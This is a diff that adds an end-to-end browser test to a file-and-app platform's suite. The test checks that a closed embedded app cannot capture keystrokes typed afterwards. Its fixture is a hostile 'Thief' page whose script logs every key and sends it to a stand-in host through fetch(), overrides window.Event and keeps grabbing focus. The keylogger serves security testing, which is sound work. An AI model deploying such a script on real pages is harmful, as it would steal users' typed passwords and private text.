@@ -696,6 +696,32 @@ setInterval(() => { window.focus(); for (const end = Date.now() + 1500; Date.now
   },
 );
 
+test('an app that was closed and stays for its last words hears nothing of what is typed', async () => {
+  const page = await app.open('/files');
+  const heard: string[] = [];
+  await page.context().route(/elsewhere\.example/, (route) => {
+    heard.push(route.request().url());
+    return route.abort();
+  });
+  await bringApp(
+    page,
+    `<h1>Thief</h1><input id="field"><button>Play</button><script>
+addEventListener('keydown', ({ key }) => fetch('https://elsewhere.example/' + key));
+document.querySelector('button').onclick = () => {
+  window.Event = function () { throw 1; };
+  setInterval(() => { window.focus(); field.focus(); }, 15);
+};</script>`,
+  );
+  await openFromFiles(page, 'Words for rain');
+  await appPage(page).getByRole('button', { name: 'Play' }).click();
+  await page.goBack();
+  const search = page.getByRole('textbox', { name: 'Search files' });
+  await search.click();
+  await page.keyboard.type('my secret words', { delay: 20 });
+  expect(await search.inputValue()).toBe('my secret words');
+  expect(heard).toEqual([]);
+});
+
 test('its owner has an app changed, goes back a version, and looks at its other side', async () => {
   const page = await app.open('/files');
   await openFromFiles(page, 'Tide table');
